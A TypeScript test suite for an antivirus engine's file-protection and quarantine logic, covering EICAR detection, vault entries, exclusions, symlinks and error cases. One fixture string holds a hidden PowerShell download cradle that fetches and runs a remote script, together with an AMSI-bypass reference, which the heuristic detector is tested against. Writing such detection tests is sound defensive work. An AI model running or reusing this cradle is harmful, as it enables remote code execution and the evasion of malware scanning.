import { afterEach, beforeEach, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { createHash, randomBytes } from 'node:crypto';
import { existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, symlinkSync, utimesSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { buildDbFromMeta } from '../../../src/engine/db/build.ts';
import { dbParts } from '../../../tools/db/builder.ts';
import { isolateHome } from '../../helpers/home.ts';
import { zipOf } from '../../helpers/zip.ts';

// The home folder (and with it the vault) and the data home are fixed when the engine loads.
const { home, vault } = isolateHome();
const agent = await import('../../../src/engine/ostrane-agent.ts');
const { protectFile, setNotifier, setQuiet, setProgressCallback, ENGINE, EICAR, ACTIVITY_LOG, EXCLUSIONS_FILE } = agent;

const md5 = (b: Buffer): string => createHash('md5').update(b).digest('hex');
const sha256 = (b: Buffer): string => createHash('sha256').update(b).digest('hex');

// A program listed by its MD5, a 9 MiB file listed by its MD5 (hashed by streaming), and a strong
// string rule: a detection, but not a known threat.
const PROGRAM = Buffer.concat([Buffer.from('MZ'), randomBytes(400)]);
const BIG = randomBytes(9 * 1024 * 1024);
const { meta, md5: md5s, sha } = dbParts({
  md5: [md5(PROGRAM), md5(BIG)],
  named: { [md5(PROGRAM)]: { name: 'Win.Trojan.Listed', src: 'test' } },
  strings: [{ name: 'Text.Dropper', kind: 'malware', level: 'strong', any: [{ re: 'dropper-marker-7731' }] }],
});
ENGINE.loadFromDb(buildDbFromMeta(meta, md5s, sha), 'test');

// A hidden PowerShell launch of a download cradle with an AMSI bypass: a strong heuristic verdict
// (score 100), not a known threat.
const CRADLE = "powershell -w hidden -nop -c \"IEX (New-Object Net.WebClient).DownloadString('https://example.test/p.ps1')\"\n" +
  "$a = [Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')\n";

const downloads = join(home, 'Downloads');
const INDEX = join(vault, 'ostrane-index.json');
const notices: Array<[string, string]> = [];
const warnings: string[] = [];

function put(name: string, bytes: Buffer | string, dir = downloads): string {
  mkdirSync(dir, { recursive: true });
  const p = join(dir, name);
  writeFileSync(p, bytes);
  return p;
}
const logLines = (): string[] => (existsSync(ACTIVITY_LOG) ? readFileSync(ACTIVITY_LOG, 'utf8').trim().split('\n').filter(Boolean) : []);
const index = (): { entries: Array<Record<string, unknown>> } => JSON.parse(readFileSync(INDEX, 'utf8'));

beforeEach(() => {
  rmSync(downloads, { recursive: true, force: true });
  rmSync(vault, { recursive: true, force: true });
  rmSync(ACTIVITY_LOG, { force: true });
  rmSync(EXCLUSIONS_FILE, { force: true });
  notices.length = 0;
  warnings.length = 0;
  setNotifier((t: string, b: string) => notices.push([t, b]));
  setQuiet(true);
  setProgressCallback((e: { type: string; message?: unknown }) => { if (e.type === 'warn') warnings.push(String(e.message)); });
});
afterEach(() => {
  setNotifier(null);
  setProgressCallback(null);
  setQuiet(false);
});

describe('a known threat in Downloads', () => {
  test('is quarantined, entered in the vault, noticed and logged once', async () => {
    const p = put('eicar.com', EICAR);
    const f = await protectFile(p, { source: 'realtime', relPath: 'eicar.com', knownOnly: true });
    assert.ok(f);
    assert.deepEqual(Object.keys(f), ['path', 'absPath', 'sha256', 'confirmed', 'kind', 'level', 'title', 'signature', 'engine', 'detail', 'action', 'score', 'signals', 'size', 'explain', 'vaultId']);
    assert.equal(f.action, 'quarantined');
    assert.equal(f.confirmed, true);
    assert.deepEqual([f.path, f.absPath, f.engine, f.signature, f.sha256, f.size], ['eicar.com', p, 'ostrane-rule', 'Eicar-Test-Signature', sha256(Buffer.from(EICAR)), EICAR.length]);
    assert.match(f.vaultId!, /^\d{8}-\d{6}-[0-9a-f]{8}$/);
    assert.equal(f.detail, `Standard EICAR antivirus test file. Vault id ${f.vaultId}. Kept until you restore or delete it.`);
    assert.equal(f.explain.meaning, "This file's fingerprint exactly matches a known-malware hash in the Brisolt signature database.");
    assert.equal(existsSync(p), false);

    const entries = index().entries;
    assert.equal(entries.length, 1);
    const e = entries[0]!;
    assert.deepEqual(Object.keys(e).slice(-11), ['originalPath', 'action', 'title', 'at', 'kind', 'level', 'signature', 'engine', 'source', 'confirmed', 'deletePolicy']);
    assert.deepEqual([e.id, e.originalPath, e.action, e.source, e.confirmed, e.deletePolicy], [f.vaultId, p, 'quarantined', 'realtime', true, 'keep']);

    assert.deepEqual(notices, [['Brisolt quarantined a threat', 'eicar.com — Eicar-Test-Signature']]);
    const lines = logLines();
    assert.equal(lines.length, 1);
    assert.ok(lines[0]!.endsWith(` realtime quarantine ${p} (kept)`));
  });

  const held: Array<[string, Record<string, unknown>, string]> = [
    ['with dryRun it would be quarantined, and nothing changes', { dryRun: true }, 'would-quarantine'],
    ['with autoQuarantine off it is only flagged', { cfg: { ...agent.loadConfig(), autoQuarantine: false } }, 'flagged'],
  ];
  for (const [note, opts, action] of held) {
    test(note, async () => {
      const p = put('eicar.com', EICAR);
      const f = await protectFile(p, { knownOnly: true, ...opts });
      assert.equal(f?.action, action);
      assert.equal(f?.vaultId, undefined);
      assert.equal(readFileSync(p, 'utf8'), EICAR);
      assert.equal(existsSync(vault), false);
      assert.deepEqual([notices, logLines()], [[], []]);
    });
  }

  test('in a protected system folder it is flagged and stays', async () => {
    const dir = mkdtempSync('/dev/shm/brisolt-protect-');
    try {
      const p = put('eicar.com', EICAR, dir);
      const f = await protectFile(p, { knownOnly: true });
      assert.equal(f?.action, 'flagged');
      assert.ok(existsSync(p));
      assert.equal(existsSync(vault), false);
    } finally {
      rmSync(dir, { recursive: true, force: true });
    }
  });

  test('a zip holding a listed program is quarantined whole, led by the member hit', async () => {
    const p = put('tools.zip', zipOf([{ name: 'readme.txt', data: 'hello' }, { name: 'bin/tool.exe', data: PROGRAM }]));
    const f = await protectFile(p, { knownOnly: true });
    assert.equal(f?.action, 'quarantined');
    assert.deepEqual([f?.engine, f?.signature, f?.confirmed], ['ostrane-hash', 'Win.Trojan.Listed', true]);
    assert.equal(existsSync(p), false);
    assert.equal(index().entries[0]!.signature, 'Win.Trojan.Listed');
  });
});

describe('files that get no action', () => {
  test('a symbolic link to a threat gives null and the target is not touched', async () => {
    const target = put('eicar.com', EICAR);
    const link = join(downloads, 'link.com');
    symlinkSync(target, link);
    assert.equal(await protectFile(link, { knownOnly: true }), null);
    assert.equal(readFileSync(target, 'utf8'), EICAR);
  });

  test('a file trusted by its digest gives null although its hash is listed', async () => {
    const p = put('tool.exe', PROGRAM);
    writeFileSync(EXCLUSIONS_FILE, JSON.stringify({ version: 1, items: [{ id: 'x', sha256: sha256(PROGRAM), path: null, reason: 'user', title: null, addedAt: '' }] }));
    assert.equal(await protectFile(p, { knownOnly: true }), null);
    assert.ok(existsSync(p));
    rmSync(EXCLUSIONS_FILE);
    assert.equal((await protectFile(p, { knownOnly: true, dryRun: true }))?.action, 'would-quarantine', 'untrusted, it is a threat');
  });

  test('a heuristic verdict alone gives null when only known threats count', async () => {
    const p = put('run.ps1', CRADLE);
    assert.equal(await protectFile(p, { knownOnly: true }), null);
    const f = await protectFile(p, { dryRun: true });
    assert.deepEqual([f?.action, f?.engine, f?.level, f?.score, f?.confirmed], ['would-quarantine', 'ostrane-heuristic', 'strong', 100, false], 'counted, it would be moved');
    assert.deepEqual(f?.signals, [{ id: 'ps-cradle', w: 45 }, { id: 'amsi-bypass', w: 45 }, { id: 'ps-hidden', w: 15 }, { id: 'script-combo', w: 15 }], 'signals reduced to id and weight');
  });

  test('a strong string-rule hit is dropped when only known threats count, and otherwise reported but never moved', async () => {
    const p = put('notes.txt', 'see dropper-marker-7731 here');
    assert.equal(await protectFile(p, { knownOnly: true }), null);
    const f = await protectFile(p);
    assert.deepEqual([f?.action, f?.engine], ['flagged', 'ostrane-string']);
    assert.ok(existsSync(p));
  });

  test('a program listing alone is no finding', async () => {
    const p = put('unlisted.exe', Buffer.concat([Buffer.from('MZ'), randomBytes(300)]));
    assert.equal(await protectFile(p), null);
  });

  test('what is missing, a folder or a pipe gives null', async () => {
    mkdirSync(downloads, { recursive: true });
    const fifo = join(downloads, 'pipe');
    assert.equal(spawnSync('mkfifo', [fifo]).status, 0);
    for (const p of [join(downloads, 'missing'), downloads, fifo]) assert.equal(await protectFile(p, { knownOnly: true }), null, p);
  });
});

describe('a quarantine that cannot be done', () => {
  test('a damaged vault index gives "error" and the file stays', async () => {
    const p = put('eicar.com', EICAR);
    mkdirSync(vault, { recursive: true });
    writeFileSync(INDEX, '{ not json');
    const f = await protectFile(p, { knownOnly: true });
    const words = `The vault index at ${INDEX} is damaged. Nothing was changed.`;
    assert.equal(f?.action, 'error');
    assert.ok(f?.detail.endsWith(` Quarantine failed: ${words}`), f?.detail);
    assert.deepEqual(warnings, [`Quarantine failed for ${p}: ${words}`]);
    assert.equal(readFileSync(p, 'utf8'), EICAR);
    assert.equal(readFileSync(INDEX, 'utf8'), '{ not json');
    assert.deepEqual(notices, []);
  });

  test('a file that changes during the check gives "error" with "file changed while scanning"', async () => {
    const p = put('big.bin', BIG);
    const pending = protectFile(p, { knownOnly: true });
    // the head is read and the status taken; the whole file is still being hashed
    utimesSync(p, new Date(), new Date(Date.now() + 60000));
    const f = await pending;
    assert.equal(f?.action, 'error');
    assert.ok(f?.detail.endsWith(' Quarantine failed: file changed while scanning'), f?.detail);
    assert.ok(existsSync(p));
    assert.equal(existsSync(INDEX), false);
  });
});
